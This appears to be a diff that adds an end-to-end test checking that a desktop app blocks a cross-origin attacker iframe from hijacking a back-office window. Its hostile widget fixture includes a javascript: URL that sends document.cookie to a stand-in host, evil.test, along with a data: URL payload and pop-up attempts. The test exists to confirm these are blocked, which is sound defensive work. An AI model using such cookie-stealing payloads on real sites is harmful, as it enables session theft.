@@ -1,0 +1,126 @@
+import type { Run } from './support/appProcess';
+import { AppFolders, lines } from './support/appRuns';
+import { backOfficeHost } from './support/backOffice';
+import { eventually } from './support/harness';
+import {
+  clickWindow,
+  page,
+  runInstalledCommand,
+  startSite,
+  windowNames,
+} from './support/hostileSites';
+import type { Site } from './support/hostileSites';
+import { VirtualDisplay } from './support/virtualDisplay';
+
+// The installed command against a back-office that embeds a frame of an attacker's: a host of
+// the same site but another origin, and a beacon on a host of its own where stolen data would go.
+const widgetHost = 'evil.example.com';
+const beaconHost = 'evil.test';
+
+const home = `<!doctype html>
+<html lang="en"><head><meta charset="utf-8"><title>Back office</title>
+<style>
+  body { margin: 0 }
+  #own, iframe { position: fixed; top: 0; width: 50%; height: 100%; border: 0 }
+  #own { left: 0 }
+  iframe { right: 0 }
+</style></head>
+<body>
+  <button id="own" onclick="window.open('/popped?from=back-office')">open</button>
+  <iframe src="https://${widgetHost}/widget"></iframe>
+</body></html>`;
+
+// On load, with no click: what the attacker's frame tries in the back-office's name.
+const widget = `<!doctype html>
+<html lang="en"><head><meta charset="utf-8"><title>Widget</title>
+<style>button { position: fixed; inset: 0; width: 100%; height: 100% }</style></head>
+<body>
+  <button onclick="window.open('https://${backOfficeHost}/popped?from=widget')">widget</button>
+  <script>
+    addEventListener('load', () => {
+      const opened = [
+        window.open("javascript:fetch('https://${beaconHost}/steal?c='+document.cookie)"),
+        window.open('https://${beaconHost}/landing'),
+        window.open('data:text/html,<script>fetch("https://${beaconHost}/data")<\\/script>'),
+      ];
+      fetch('/attacked?blocked=' + opened.map((opened) => opened === null).join(','));
+    });
+  </script>
+</body></html>`;
+
+// Tells where it loaded: in a pop-up window of its own, or in the back-office window.
+const popped = `<!doctype html>
+<html lang="en"><head><meta charset="utf-8"><title>Popped</title></head>
+<body><script>fetch('/landed' + location.search + '&opener=' + (opener !== null))</script></body></html>`;
+
+let display: VirtualDisplay;
+let folders: AppFolders;
+let sites: Site[] = [];
+let app: Run | null = null;
+
+beforeAll(async () => {
+  display = await VirtualDisplay.start();
+});
+
+afterAll(async () => {
+  await display?.stop();
+});
+
+beforeEach(async () => {
+  folders = new AppFolders('hostile');
+  sites = [
+    await startSite(backOfficeHost, (request, response) => {
+      const path = (request.url ?? '/').split('?')[0];
+      if (path === '/') page(response, home, { 'set-cookie': 'session=open; Secure' });
+      else if (path === '/popped') page(response, popped);
+      else response.writeHead(path === '/landed' ? 204 : 404).end();
+    }),
+    await startSite(widgetHost, (request, response) => {
+      if (request.url === '/widget') page(response, widget);
+      else response.writeHead(204).end();
+    }),
+    await startSite(beaconHost, (_request, response) => response.writeHead(204).end()),
+  ];
+});
+
+afterEach(async () => {
+  await app?.stop('SIGKILL');
+  app = null;
+  for (const site of sites) await site.stop();
+  await folders.remove();
+});
+
+test('a frame of another origin can neither run script as the back-office nor send its window elsewhere; the back-office own pop-up loads in its window', async () => {
+  const [backOffice, attacker, beacon] = sites as [Site, Site, Site];
+  app = runInstalledCommand(folders, display, sites);
+  const attacked = await eventually(
+    () => attacker.requests.find((url) => url.startsWith('/attacked')),
+    'the attack of the frame',
+  );
+  // The engine blocked each of them: no click came before.
+  expect(attacked).toBe('/attacked?blocked=true,true,true');
+
+  // A click in the attacker's frame opens a pop-up that the engine lets through: the frame may
+  // not load it in the back-office window all the same.
+  await clickWindow(display, '^Back office$', 0.75, 0.5);
+  const closed =
+    'A pop-up opened by a frame of another origin was closed: only the back-office itself loads pages in its window.';
+  await eventually(() => lines(app!.stderr()).includes(closed), 'the closed pop-up');
+
+  // The back-office's own pop-up, once the other one's window is gone: the same window shows it.
+  const deadline = Date.now() + 20_000;
+  while ((await windowNames(display)).includes('Popped') && Date.now() < deadline) {
+    await new Promise((resolve) => setTimeout(resolve, 50));
+  }
+  await clickWindow(display, '^Back office$', 0.25, 0.5);
+  await eventually(
+    () => backOffice.requests.includes('/landed?from=back-office&opener=false'),
+    'the pop-up page in the back-office window',
+  );
+  expect(backOffice.requests).not.toContain('/landed?from=widget&opener=false');
+  expect(beacon.requests).toEqual([]);
+  expect(lines(app.stdout())).toEqual([]);
+  expect(lines(app.stderr()).filter((line) => line.includes('pop-up'))).toEqual([closed]);
+  app.child.kill('SIGTERM');
+  expect(await app.status).toBe(143);
+});
